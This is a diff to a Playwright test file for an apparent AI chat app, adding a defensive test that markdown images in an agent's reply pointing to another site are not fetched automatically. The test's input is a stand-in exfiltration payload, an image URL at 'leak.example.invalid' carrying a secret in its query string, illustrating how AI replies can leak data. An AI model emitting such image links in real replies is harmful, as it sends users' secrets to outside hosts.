@@ -2,9 +2,10 @@ import { chmodSync, existsSync, mkdirSync, readFileSync, writeFileSync } from "n
 import http from "node:http";
 import type { AddressInfo } from "node:net";
 import path from "node:path";
-import { expect, test } from "@playwright/test";
+import { expect, test, type Request } from "@playwright/test";
 import { WebSocketServer } from "ws";
 import { launchApp, type LaunchedApp } from "./support/app";
+import { chatEditor, chatRows, startChatLab, type ChatLab } from "./support/chat-lab";
 
 test.describe("the page's policy and frame documents", () => {
   let app: LaunchedApp;
@@ -314,5 +315,42 @@ test.describe("the main frame stays on the page's origin", () => {
     await new Promise((r) => setTimeout(r, 1000));
     expect(await app.page.evaluate(() => (window as any).__pushes)).toEqual([]);
     expect(readFileSync(app.paths.appLog, "utf8")).toContain("refused a call not sent by the main window's page");
+  });
+});
+
+test.describe("images an agent's reply names", () => {
+  let lab: ChatLab;
+  test.beforeAll(async () => {
+    lab = await startChatLab({ email: "images@example.com", workspace: "Images", slug: "images", agent: "Scripted helper", agentStepMs: 20 });
+  });
+  test.afterAll(async () => {
+    await lab?.close();
+  });
+
+  test("an image on another site is not fetched: the reply shows its address, loading it only when asked", async () => {
+    const { page } = lab.app;
+    // Loads the page's policy refused never leave it; any other would.
+    const attempts: Request[] = [];
+    page.on("request", (r) => {
+      if (r.url().includes("leak.example.invalid")) attempts.push(r);
+    });
+    const sent = () => attempts.filter((r) => r.failure()?.errorText !== "csp").map((r) => r.url());
+    // The scripted agent quotes the message's first line back: a reply that names an image elsewhere.
+    const address = "https://leak.example.invalid/pixel.png?leak=s3cret";
+    await chatEditor(page).click();
+    await page.keyboard.type(`![](${address})`);
+    await page.keyboard.press("Enter");
+    const reply = chatRows(page).nth(1);
+    await expect(reply).toHaveAttribute("data-role", "assistant", { timeout: 15_000 });
+    const placeholder = reply.locator('[data-slot="remote-image"]');
+    await expect(placeholder).toContainText(address);
+    await new Promise((r) => setTimeout(r, 300));
+    expect(await page.locator('img[src*="leak.example.invalid"]').count()).toBe(0);
+    expect(sent()).toEqual([]);
+    if (process.env.SHOTS_DIR) await page.screenshot({ path: `${process.env.SHOTS_DIR}/remote-image.png` });
+    // Asked: the image loads in a frame of its own, never in the page.
+    await placeholder.getByRole("button", { name: "Load image" }).click();
+    await expect(reply.locator("iframe")).toHaveCount(1);
+    expect(await page.locator('img[src*="leak.example.invalid"]').count()).toBe(0);
   });
 });
